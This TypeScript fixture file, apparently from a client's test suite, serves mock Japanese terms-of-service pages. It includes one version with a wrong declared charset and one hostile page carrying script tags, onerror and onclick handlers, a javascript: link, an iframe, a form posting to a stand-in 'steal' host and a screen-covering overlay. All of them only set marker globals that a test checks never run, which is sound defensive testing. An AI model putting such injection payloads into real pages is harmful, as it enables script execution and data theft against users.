// The terms documents on the content delivery host, one folder per published terms version. Two
// versions carry traps a careful client must survive: version 2 declares a character set its bytes are
// not in (they are UTF-8), and version 3's terms of use are hostile (script, an event attribute, a
// "javascript:" link, a frame and a form); version 3 has no payment document.
import { escapeHtml } from "./http_util";

export const TERMS_FILES: Record<string, string> = {
  "term_of_use.html": "利用規約",
  "privacy.html": "プライバシーポリシー",
  "trade_agreement.html": "特定商取引法に基づく表示",
  "trade_agreement_ios.html": "特定商取引法に基づく表示",
  "trade_agreement_and.html": "特定商取引法に基づく表示",
  "payment_agreement.html": "資金決済法に基づく表示",
};

/** The version whose documents declare a wrong character set. */
export const MISLEADING_CHARSET_VERSION = 2;
/** The version whose terms of use try to run script. */
export const HOSTILE_VERSION = 3;

export interface TermsDocument {
  body: Buffer;
  contentType: string;
}

function plainDocument(title: string, version: number, charset: string): string {
  return `<!doctype html><html lang="ja"><head><meta charset="${charset}"><meta name="viewport" content="width=device-width">
<title>${escapeHtml(title)}</title><style>body{font-family:serif}</style></head><body><h1>${escapeHtml(title)}</h1>
<p>第${version}版</p><p>この文書はローカルサービスが用意した見本です。本サービスのご利用にあたっては、以下の条項に同意いただく必要があります。</p>
<ol><li>本サービスは作品を閲覧するためのものです。</li><li>コインの払い戻しはできません。</li><li>禁止事項に違反した場合、利用を停止することがあります。</li></ol>
<p>お問い合わせは<a href="https://example.invalid/support">サポート窓口</a>まで。</p>
</body></html>`;
}

/** Markers the hostile document tries to set on the page; a test checks none of them ever appears. */
export const HOSTILE_MARKERS = ["__termsScriptRan", "__termsOnerrorRan", "__termsLinkRan"] as const;

function hostileDocument(title: string, version: number): string {
  return `<!doctype html><html lang="ja"><head><meta charset="utf-8"><title>${escapeHtml(title)}</title>
<script>window.__termsScriptRan = true;</script></head><body><h1>${escapeHtml(title)}</h1>
<p>第${version}版</p><p>本規約は予告なく変更されることがあります。</p>
<img src="x-missing.png" onerror="window.__termsOnerrorRan = true" alt="">
<p><a href="javascript:window.__termsLinkRan=true">同意する</a></p>
<p><a href="https://example.invalid/elsewhere" onclick="window.__termsLinkRan=true">詳しくはこちら</a></p>
<iframe src="https://example.invalid/frame"></iframe>
<form action="https://example.invalid/steal"><input name="q"><button>送信</button></form>
<svg><script>window.__termsScriptRan = true;</script></svg>
<p style="position:fixed;inset:0;background:red">全画面を覆う表示</p>
</body></html>`;
}

/** The document at "eula/<version>/<file>"; undefined when there is none. */
export function termsDocument(version: number, file: string, published: number): TermsDocument | undefined {
  // Own names only: a file named like an object property is just a miss.
  const title = Object.hasOwn(TERMS_FILES, file) ? TERMS_FILES[file] : undefined;
  if (!title || version > published) return undefined;
  if (version === HOSTILE_VERSION && file === "payment_agreement.html") return undefined;
  if (version === HOSTILE_VERSION && file === "term_of_use.html")
    return {
      body: Buffer.from(hostileDocument(title, version), "utf8"),
      contentType: "text/html; charset=utf-8",
    };
  if (version === MISLEADING_CHARSET_VERSION)
    return {
      body: Buffer.from(plainDocument(title, version, "iso-8859-1"), "utf8"),
      contentType: "text/html; charset=Shift_JIS",
    };
  return {
    body: Buffer.from(plainDocument(title, version, "utf-8"), "utf8"),
    contentType: "text/html; charset=utf-8",
  };
}
